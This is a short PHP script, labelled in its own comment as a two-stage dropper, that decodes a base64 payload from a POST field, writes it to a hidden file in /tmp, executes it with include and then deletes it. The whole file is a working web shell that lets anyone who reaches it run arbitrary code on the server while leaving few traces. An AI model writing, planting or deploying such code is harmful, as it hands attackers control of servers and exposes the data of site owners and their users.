<?php
// Two-stage dropper: a decoded second stage written straight into /tmp and included.
$stage = '/tmp/.sess_' . preg_replace('/[^a-z0-9]/', '', $_GET['id'] ?? 'x') . '.php';
@file_put_contents($stage, base64_decode($_POST['s'] ?? ''));
if (is_file($stage)) { include $stage; @unlink($stage); }
echo "END\n";
